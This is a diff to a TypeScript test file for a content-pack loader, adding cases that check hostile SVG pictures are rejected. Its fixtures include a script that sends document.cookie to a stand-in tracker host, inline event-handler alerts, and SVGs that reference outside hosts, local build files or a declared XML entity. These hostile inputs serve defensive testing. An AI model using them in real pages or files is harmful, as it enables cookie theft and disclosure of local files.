@@ -26,9 +26,14 @@ function packFolder(data: string): string {
 
 const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)">
   <script>fetch('https://tracker.example.com/?' + document.cookie)</script>
-  <rect width="40" height="40" fill="#0fc1a7" onclick="alert(2)"/>
-  <image href="https://tracker.example.com/pixel.png" width="1" height="1"/>
+  <defs><linearGradient id="g"><stop offset="0" stop-color="#0fc1a7"/></linearGradient></defs>
+  <rect width="40" height="40" fill="url(#g)" onclick="alert(2)"/>
+  <use href="#g"/>
 </svg>`;
+
+/** An SVG that shows `inner`, a reference to somewhere else. */
+const svgWith = (inner: string) =>
+  `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="40">${inner}</svg>`;
 
 describe('reading a content pack for the build', () => {
   it('reads the sample pack', async () => {
@@ -100,11 +105,34 @@ describe('reading a content pack for the build', () => {
       expect(shipped.includes(left)).toBe(false);
   });
 
-  it('stops on a file named .svg that is no SVG picture', async () => {
-    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
-    writeFileSync(join(dir, 'images/store.svg'), '<!doctype html><p>not a picture</p>');
-    await expect(loadPack(dir, ROOT)).rejects.toThrow(
+  const reachesOut =
+    'pharmacies[0].picture: expected an SVG picture that refers to nothing outside itself (only #id or data: pictures)';
+  it.each([
+    [
+      'a file named .svg that is no SVG picture',
+      '<p>not a picture</p>',
       'pharmacies[0].picture: expected an SVG picture, as its name says, but the file does not read as one',
-    );
+    ],
+    [
+      'an SVG showing a picture from an outside host',
+      svgWith('<image href="https://tracker.example.com/pixel.png" width="1" height="1"/>'),
+      reachesOut,
+    ],
+    [
+      "an SVG showing a file of the build's machine",
+      svgWith(
+        `<image xlink:href="${resolve(ROOT, 'content/sample/images/doc1.png')}" width="40" height="40"/>`,
+      ),
+      reachesOut,
+    ],
+    [
+      'an SVG that declares an entity',
+      `<!DOCTYPE svg [<!ENTITY p "${resolve(ROOT, 'content/sample/images/doc1.png')}">]>${svgWith('<image href="&p;" width="40" height="40"/>')}`,
+      reachesOut,
+    ],
+  ])('stops on %s', async (_, svg, message) => {
+    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
+    writeFileSync(join(dir, 'images/store.svg'), svg);
+    await expect(loadPack(dir, ROOT)).rejects.toThrow(message);
   });
 });
